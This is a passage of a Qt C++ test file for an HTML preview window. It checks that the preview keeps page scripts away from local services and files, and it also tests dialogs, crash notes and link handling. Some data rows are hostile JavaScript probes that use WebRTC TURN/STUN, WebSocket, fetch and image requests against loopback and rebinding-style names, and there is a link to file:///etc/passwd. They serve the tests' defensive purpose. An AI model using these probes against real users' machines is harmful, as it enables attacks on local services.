        QString::fromLatin1(QTest::currentDataTag())
            .replace(QRegularExpression(QStringLiteral("[^A-Za-z0-9]")), QStringLiteral("-"));
    setCode(hostileFragment(code, row, channel, server.base(),
                            QUrl::fromLocalFile(outside.path()).toString()));
    QVERIFY(preview([&](PreviewWindow &) {
        // The fragment ran and its channel to the listener works; it carried nothing.
        QTRY_VERIFY_WITH_TIMEOUT(server.wasAskedFor(QStringLiteral("/leak/") + row), WebTimeout);
    }));
    // An error or "gave up" carries no secret, so only a read that worked can make this fail. On
    // failure everything the server received is printed.
    QVERIFY2(!server.everything.contains(secret), server.everything.constData());
}

void TestPreview::localServicesAreOutOfReach_data()
{
    QTest::addColumn<QString>("code"); // @PORT@ is the local service's port

    QTest::newRow("picture from 127.0.0.1") << "new Image().src = 'http://127.0.0.1:@PORT@/probe';";
    QTest::newRow("no-cors POST to localhost")
        << "fetch('http://localhost:@PORT@/probe', {method: 'POST', mode: 'no-cors', body: 'x'})"
           ".catch(function () {});";
    QTest::newRow("WebSocket to 127.0.0.1") << "new WebSocket('ws://127.0.0.1:@PORT@/probe');";
    QTest::newRow("frame of 127.0.0.1 mapped in IPv6")
        << "var f = document.createElement('iframe'); f.src = "
           "'http://[::ffff:127.0.0.1]:@PORT@/probe'; document.body.appendChild(f);";
    // By a name that leads to this machine, as a name under the attacker's control may.
    QTest::newRow("picture from a name of this machine")
        << "new Image().src = 'http://local.test:@PORT@/probe';";
    QTest::newRow("frame of a name of this machine")
        << "var f = document.createElement('iframe'); f.src = 'http://local.test:@PORT@/probe'; "
           "document.body.appendChild(f);";
    QTest::newRow("fetch in a worker from a name of this machine")
        << "new Worker(URL.createObjectURL(new Blob(['fetch(\\'http://local.test:@PORT@/probe\\', "
           "{mode: \\'no-cors\\'})'])));";
    QTest::newRow("WebSocket to a name of this machine")
        << "new WebSocket('ws://local.test:@PORT@/probe');";
    QTest::newRow("picture from 0.0.0.0") << "new Image().src = 'http://0.0.0.0:@PORT@/probe';";
    QTest::newRow("style sheet from 127.1 in short form")
        << "var l = document.createElement('link'); l.rel = 'stylesheet'; "
           "l.href = 'http://127.1:@PORT@/probe'; document.head.appendChild(l);";
    // WebRTC reaches any address and port, by address or by name, past every request check;
    // @UDP@ is a UDP service's port.
    QTest::newRow("WebRTC STUN to 127.0.0.1") << "rtc({urls: 'stun:127.0.0.1:@UDP@'});";
    QTest::newRow("WebRTC TURN over TCP to 127.0.0.1")
        << "rtc({urls: 'turn:127.0.0.1:@PORT@?transport=tcp', username: 'u', credential: 'p'});";
    QTest::newRow("WebRTC TURN over TCP to a name of this machine")
        << "rtc({urls: 'turn:local.test:@PORT@?transport=tcp', username: 'u', credential: 'p'});";
    QTest::newRow("WebRTC from a frame made this moment")
        << "var f = document.createElement('iframe'); document.body.appendChild(f); "
           "rtc({urls: 'turn:127.0.0.1:@PORT@?transport=tcp', username: 'u', credential: 'p'}, "
           "f.contentWindow);";
    QTest::newRow("WebRTC from a frame of the post")
        << "rtc({urls: 'turn:127.0.0.1:@PORT@?transport=tcp', username: 'u', credential: 'p'}, "
           "frames[0]);";
    QTest::newRow("WebRTC from a frame made this moment, by its number")
        << "document.body.appendChild(document.createElement('iframe')); "
           "rtc({urls: 'turn:127.0.0.1:@PORT@?transport=tcp', username: 'u', credential: 'p'}, "
           "frames[1]);";
    QTest::newRow("WebSocket from a worker to a name of this machine")
        << "new Worker(URL.createObjectURL(new Blob(['new WebSocket(\\'ws://local.test:@PORT@/"
           "probe\\')'])));";
    QTest::newRow("WebSocket from a framed page's shared worker to a name of this machine")
        << "var tell = leak; leak = function () {}; window.addEventListener('message', "
           "function (e) { setTimeout(function () { tell('told ' + e.data); }, 500); }); "
           "var f = document.createElement('iframe'); f.src = BASE + '/attack.html#' + "
           "encodeURIComponent('socket|ws://local.test:@PORT@/probe'); "
           "document.body.appendChild(f);";
}

void TestPreview::localServicesAreOutOfReach()
{
    QFETCH(QString, code);
    // web receives the leak report, while local is the service that must receive nothing, on a
    // port of its own.
    TinyHttpServer web, local(TinyHttpServer::LocalService);
    QUdpSocket udp;
    QVERIFY(udp.bind(QHostAddress::LocalHost, 0));
    int datagrams = 0;
    connect(&udp, &QUdpSocket::readyRead, &udp, [&] {
        while (udp.hasPendingDatagrams()) {
            udp.receiveDatagram();
            ++datagrams;
        }
    });
    const QString row =
        QString::fromLatin1(QTest::currentDataTag())
            .replace(QRegularExpression(QStringLiteral("[^A-Za-z0-9]")), QStringLiteral("-"));
    // A peer connection of the page (or of `inside`) that gathers its candidates from `server`.
    code.prepend(QStringLiteral(
        "function rtc(server, inside) { var P = (inside || window).RTCPeerConnection; "
        "var pc = new P({iceServers: [server]}); pc.createDataChannel('d'); "
        "pc.createOffer().then(function (o) { return pc.setLocalDescription(o); }); } "));
    // Ports are filled in after rtc is prepended, and only the rows' own placeholders use them.
    code.replace(QStringLiteral("@PORT@"), QString::number(local.port()));
    code.replace(QStringLiteral("@UDP@"), QString::number(udp.localPort()));
    // The page reports after its requests have had time to go out.
    setCode(
        hostileFragment(code + QStringLiteral(" setTimeout(function () { leak('sent'); }, 1500);"),
                        row, QStringLiteral("image"), web.base(), QString()));
    QVERIFY(preview([&](PreviewWindow &) {
        QTRY_VERIFY_WITH_TIMEOUT(web.wasAskedFor(QStringLiteral("/leak/") + row), WebTimeout);
    }));
    // Not a byte arrives: no request, no WebSocket handshake, no TURN allocation, no STUN.
    QVERIFY2(local.everything.isEmpty(), local.everything.constData());
    // The STUN row must not have sent a single datagram.
    QCOMPARE(datagrams, 0);
}

void TestPreview::pageStillShows_data()
{
    QTest::addColumn<QString>("code");
    QTest::addColumn<QString>("expression"); // evaluated in the page until it gives `expected`
    QTest::addColumn<QString>("expected");

    // The counterpart of the isolation tests: ordinary things a page does with its own folder and
    // with the web must keep working.
    QTest::newRow("picture in a folder beside the page")
        << "<img id=\"t\" src=\"pics/sub.png\">"
        << "document.getElementById('t').naturalWidth"
        << "6";
    QTest::newRow("the page's own picture drawn on a canvas")
        << "<img id=\"t\" src=\"near.png\"><canvas id=\"c\"></canvas>"
        << "(function () { var i = document.getElementById('t'); if (!i.naturalWidth) return '';"
           " document.getElementById('c').getContext('2d').drawImage(i, 0, 0); return 'drawn'; "
           "})()"
        << "drawn";
    QTest::newRow("dedicated worker of the page's own")
        << "<script>var w = new Worker(URL.createObjectURL(new Blob(['postMessage(6 * 7)'])));"
           " w.onmessage = function (e) { document.title = 'worker ' + e.data; };</script>"
        << "document.title"
        << "worker 42";
    QTest::newRow("style sheet beside the page")
        << "<link rel=\"stylesheet\" href=\"look.css\"><p id=\"t\">x</p>"
        << "getComputedStyle(document.getElementById('t')).color"
        << "rgb(1, 2, 3)";
    QTest::newRow("font beside the page")
        << "<script>var f = new FontFace('Beside', 'url(beside.ttf)'); f.load().then("
           "function () { document.title = 'font loaded'; }, function () { document.title = "
           "'font failed'; });</script>"
        << "document.title"
        << "font loaded";
    QTest::newRow("sound beside the page starts on its own")
        << "<audio id=\"t\" src=\"tune.wav\" autoplay></audio>"
        << "String(document.getElementById('t').paused)"
        << "false";
    QTest::newRow("framed web page runs its own script")
        << "<script>window.addEventListener('message', function (e) { document.title = e.data; "
           "});</script><iframe src=\"@BASE@/framed.html\"></iframe>"
        << "document.title"
        << "framed script ran";
}

void TestPreview::pageStillShows()
{
    QFETCH(QString, code);
    QFETCH(QString, expression);
    QFETCH(QString, expected);
    QVERIFY(QDir(m_fixture.workPath()).mkdir(QStringLiteral("pics")));
    QVERIFY(writePicture(inFolder(QStringLiteral("pics/sub.png")), QSize(6, 2), Qt::green));
    QVERIFY(writePicture(inFolder(QStringLiteral("near.png")), QSize(5, 7), Qt::blue));
    QVERIFY(writeFile(inFolder(QStringLiteral("look.css")), "#t { color: rgb(1, 2, 3) }"));
    QVERIFY(writeFile(inFolder(QStringLiteral("tune.wav")), silentWave(2)));
    // The font is copied from a system font when one is present. Only rows whose tag starts with
    // "font" need it, so only those are skipped without it.
    const QString font = QStringLiteral("/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf");
    if (QFileInfo::exists(font))
        QVERIFY(QFile::copy(font, inFolder(QStringLiteral("beside.ttf"))));
    else if (QByteArray(QTest::currentDataTag()).startsWith("font"))
        QSKIP("no DejaVu Sans to use as a font beside the page");

    TinyHttpServer server;
    // Only the framed row contains @BASE@.
    setCode(QString(code).replace(QStringLiteral("@BASE@"), server.base()));
    QVERIFY(preview([&](PreviewWindow &window) {
        QTRY_COMPARE_WITH_TIMEOUT(evaluate(window.browser(), expression).toString(), expected,
                                  WebTimeout);
    }));
}

void TestPreview::newWindowLinksOpenInTheUsersBrowser()
{
    TinyHttpServer server;
    // The inline window.open runs at load with no click, and its request must never reach the
    // server.
    setCode(QStringLiteral(
                "<a id=\"blank\" href=\"%1/page2.html\"  target=\"_blank\">新窗口</a><br>"
                "<a id=\"local\" href=\"file:///etc/passwd\" target=\"_blank\">本地文件</a><br>"
                "<a id=\"loopback\" href=\"http://127.0.0.1:631/\" target=\"_blank\">本机</a><br>"
                "<a id=\"private\" href=\"http://192.168.1.1/\" target=\"_blank\">路由器</a><br>"
                "<a id=\"plain\" href=\"%1/page2.html\">本窗口</a>"
                "<script>window.open('%1/popup.html');</script>")
                .arg(server.base()));
    QVERIFY(preview([&](PreviewWindow &window) {
        const QString shown = QStringLiteral("新窗口\n本地文件\n本机\n路由器\n本窗口");
        QCOMPARE(readBrowserText(window.browser(), shown), shown);
        const QUrl page = window.browser().url();

        // The page's own window.open, without a click, goes nowhere.
        QVERIFY(clickElement(window, QStringLiteral("blank")));
        // The click hands the _blank link's address to the desktop opener exactly once, and the
        // preview stays on its own page.
        QTRY_COMPARE_WITH_TIMEOUT(m_opener.opened.size(), 1, WebTimeout);
        QCOMPARE(m_opener.opened.first(), QUrl(server.base() + QStringLiteral("/page2.html")));
        QCOMPARE(window.browser().url(), page);

        // Only web addresses leave for the desktop, not this machine's nor the private
        // network's, which the desktop's browser would reach for the page.
        for (const char *id : {"local", "loopback", "private"}) {
            QVERIFY(clickElement(window, QString::fromLatin1(id)));
            // A fixed wait, because what is checked is that nothing arrives: the count must stay
            // at 1.
            QTest::qWait(500);
            QVERIFY2(m_opener.opened.size() == 1, id);
        }

        // A plain link navigates inside the preview, as before.
        QVERIFY(clickElement(window, QStringLiteral("plain")));
        QTRY_COMPARE_WITH_TIMEOUT(window.browser().url(),
                                  QUrl(server.base() + QStringLiteral("/page2.html")), WebTimeout);
        QCOMPARE(m_opener.opened.size(), 1);
    }));
    // The address that window.open asked for without a click was never requested.
    QVERIFY(!server.wasAskedFor(QStringLiteral("/popup.html")));
}

void TestPreview::pageDialogsAnswerThePage_data()
{
    QTest::addColumn<QString>("code");
    QTest::addColumn<QString>("answer"); // ok, cancel, type, enter
    QTest::addColumn<QString>("title");  // the page's title afterwards

    QTest::newRow("alert") << "alert('提示一'); document.title = 'answer done';"
                           << "ok"
                           << "answer done";
    QTest::newRow("confirm, 确定") << "document.title = 'answer ' + confirm('提示一');"
                                   << "ok"
                                   << "answer true";
    QTest::newRow("confirm, 取消") << "document.title = 'answer ' + confirm('提示一');"
                                   << "cancel"
                                   << "answer false";
    QTest::newRow("prompt, typed") << "document.title = 'answer ' + prompt('提示一', '默认');"
                                   << "type"
                                   << "answer Ming";
    QTest::newRow("prompt, Enter") << "document.title = 'answer ' + prompt('提示一', '默认');"
                                   << "enter"
                                   << "answer 默认";
    QTest::newRow("prompt, 取消") << "document.title = 'answer ' + prompt('提示一', '默认');"
                                  << "cancel"
                                  << "answer null";
}

void TestPreview::pageDialogsAnswerThePage()
{
    QFETCH(QString, code);
    QFETCH(QString, answer);
    QFETCH(QString, title);
    const bool isAlert = code.startsWith(QLatin1String("alert"));
    const bool isPrompt = code.contains(QLatin1String("prompt"));
    bool looked = false;
    // looked records whether the dialog had the right shape: message 提示一, a cancel button except
    // for alert, an input only for prompt and prefilled with 默认, and no stop box on a first
    // dialog.
    DialogDriver driver([&](int, const PageDialog &dialog) {
        looked = dialog.message() == QStringLiteral("提示一") &&
                 dialog.cancel()->isVisible() == !isAlert &&
                 dialog.input()->isVisible() == isPrompt && !dialog.stop()->isVisible() &&
                 (!isPrompt || dialog.input()->text() == QStringLiteral("默认"));
        if (answer == QLatin1String("ok")) {
            QTest::mouseClick(dialog.ok(), Qt::LeftButton);
        } else if (answer == QLatin1String("cancel")) {
            QTest::mouseClick(dialog.cancel(), Qt::LeftButton);
        } else if (answer == QLatin1String("type")) {
            dialog.input()->selectAll();
            QTest::keyClicks(dialog.input(), QStringLiteral("Ming"));
            QTest::mouseClick(dialog.ok(), Qt::LeftButton);
        } else {
            // Return goes to the focused widget, so prompt's default is accepted unchanged.
            QTest::keyClick(QApplication::focusWidget(), Qt::Key_Return);
        }
    });
    setCode(QStringLiteral("<script>%1</script>").arg(code));
    QVERIFY(preview([&](PreviewWindow &window) {
        QTRY_COMPARE_WITH_TIMEOUT(window.browser().title(), title, WebTimeout);
        QVERIFY(window.isVisible());
    }));
    // Exactly one dialog was shown, and the window stayed open after it.
    QCOMPARE(driver.seen, 1);
    QVERIFY(looked);
}

void TestPreview::dialogsInARowCanBeStopped()
{
    QList<bool> offered; // per dialog: whether it offered to stop the page's dialogs
    DialogDriver driver([&](int number, const PageDialog &dialog) {
        offered << dialog.stop()->isVisible();
        // On its box, where the user ticks it.
        if (number == 3)
            QTest::mouseClick(dialog.stop(), Qt::LeftButton, {},
                              QPoint(6, dialog.stop()->height() / 2));
        QTest::mouseClick(dialog.ok(), Qt::LeftButton);
    });
    setCode(QStringLiteral("<script>var n = 0; for (var i = 1; i <= 50; ++i) { alert('第' + i + "
                           "'个'); ++n; } document.title = 'done ' + n;</script>"));
    QVERIFY(preview([&](PreviewWindow &window) {
        // After the third the page runs on without showing any more.
        QTRY_COMPARE_WITH_TIMEOUT(window.browser().title(), QStringLiteral("done 50"), WebTimeout);
    }));
    // The stop box appears only on the third dialog. Once it is ticked, the remaining 47 alerts
    // show nothing and the loop still counts to 50.
    QCOMPARE(offered, (QList<bool>{false, false, true}));
}

void TestPreview::endlessDialogsLetTheWindowClose_data()
{
    QTest::addColumn<QString>("dialog");
    QTest::addColumn<bool>("escape"); // else the close button
    QTest::newRow("alert, 关闭窗口") << "alert" << false;
    QTest::newRow("alert, Esc") << "alert" << true;
    QTest::newRow("confirm, 关闭窗口") << "confirm" << false;
    QTest::newRow("prompt, Esc") << "prompt" << true;
}

void TestPreview::endlessDialogsLetTheWindowClose()
{
    QFETCH(QString, dialog);
    QFETCH(bool, escape);
    int answered = 0;
    bool closing = false;
    // The first four dialogs get OK; the fifth is left open, and the window is closed over it.
    DialogDriver driver([&](int number, const PageDialog &shown) {
        if (number < 5) {
            ++answered;
            QTest::mouseClick(shown.ok(), Qt::LeftButton);
            return;
        }
        closing = true;
        // The window is found again as the active modal widget, since the driver holds no other
        // reference to it.
        auto *window = qobject_cast<PreviewWindow *>(QApplication::activeModalWidget());
        if (escape)
            QTest::keyClick(QApplication::focusWidget(), Qt::Key_Escape);
        else
            QTest::mouseClick(window->control(QStringLiteral("超级按钮1")), Qt::LeftButton);
    });
    setCode(
        QStringLiteral("<script>for (var i = 1;; ++i) %1('第' + i + '个');</script>").arg(dialog));
    bool closed = false;
    QVERIFY(preview([&](PreviewWindow &window) {
        QTRY_VERIFY_WITH_TIMEOUT(!window.isVisible(), WebTimeout);
        closed = true;
    }));
    QVERIFY(closed);
    QVERIFY(closing);
    // Four answers and a fifth dialog: the close came while a dialog was still open.
    QCOMPARE(answered, 4);
    QCOMPARE(driver.seen, 5);
    // As ever: the button deletes the page, Esc leaves it.
    QCOMPARE(QFileInfo::exists(tempHtm()), escape);
}

void TestPreview::deadRendererIsReported_data()
{
    QTest::addColumn<int>("signal");
    QTest::addColumn<QString>("said");
    QTest::newRow("killed") << int(SIGKILL) << "被结束";
    QTest::newRow("crashed") << int(SIGSEGV) << "崩溃";
}

void TestPreview::deadRendererIsReported()
{
    QFETCH(int, signal);
    QFETCH(QString, said);
    setCode(QStringLiteral("before"));
    QVERIFY(preview([&](PreviewWindow &window) {
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("before")),
                 QStringLiteral("before"));
        QVERIFY(noteOf(window).isEmpty());
        // The renderer's process id is killed from outside with the row's signal. The note must
        // then say which end it met and suggest 重新预览.
        const qint64 renderer = window.browser().rendererProcessId();
        QVERIFY(renderer > 0);
        QCOMPARE(::kill(pid_t(renderer), signal), 0);
        QTRY_VERIFY_WITH_TIMEOUT(noteOf(window).contains(said), WebTimeout);
        QVERIFY2(noteOf(window).contains(QStringLiteral("重新预览")), qPrintable(noteOf(window)));
        QTest::mouseClick(window.control(QStringLiteral("超级按钮1")), Qt::LeftButton);
        QTRY_VERIFY(!window.isVisible());
    }));
    // The next preview works.
    setCode(QStringLiteral("after"));
    QVERIFY(preview([&](PreviewWindow &window) {
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("after")),
                 QStringLiteral("after"));
        // A new window starts without the note, because the dead renderer did not carry over.
        QVERIFY(noteOf(window).isEmpty());
    }));
}

void TestPreview::browserMenuIsChinese()
{
    // The paragraph is 200px tall, so the right click at its centre lands well inside it.
    setCode(QStringLiteral("<p id=\"t\" style=\"height: 200px\">右键</p>"));
    QStringList texts;
    QVERIFY(preview([&](PreviewWindow &window) {
        QCOMPARE(readBrowserText(window.browser(), QStringLiteral("右键")), QStringLiteral("右键"));
        QVERIFY(clickElement(window, QStringLiteral("t"), Qt::RightButton));
        QTRY_VERIFY_WITH_TIMEOUT(qobject_cast<QMenu *>(QApplication::activePopupWidget()),
                                 WebTimeout);
        auto *menu = qobject_cast<QMenu *>(QApplication::activePopupWidget());
        for (QAction *action : menu->actions())
            if (!action->isSeparator())
                texts << action->text();
        // The menu is closed here so the modal window can close; the checks run after it.
        menu->close();
    }));
    QVERIFY(!texts.isEmpty());
    const QRegularExpression han(QStringLiteral("\\p{Han}"));
    // Every non-separator entry must contain at least one Han character; on failure all entries
    // are printed.
    for (const QString &text : texts)
        QVERIFY2(han.match(text).hasMatch(), qPrintable(texts.join(QLatin1Char('|'))));
}

int main(int argc, char *argv[])
{
    // Chromium refuses to run as root with its sandbox on; only then is it turned off.
    if (geteuid() == 0)
        qputenv("QTWEBENGINE_DISABLE_SANDBOX", "1");
    // The application is built from StandInWeb's argument list, while qExec still gets the
    // original argc and argv, so Qt Test reads its own options from those.
    StandInWeb web(argv[0]);
    // As in the program, nothing about OpenGL is set before the application object exists:
    // the browser module prepares its own software rendering.
    QApplication app(web.argc(), web.argv());
    TestPreview test;
    return QTest::qExec(&test, argc, argv);
}

#include "tst_preview.moc"
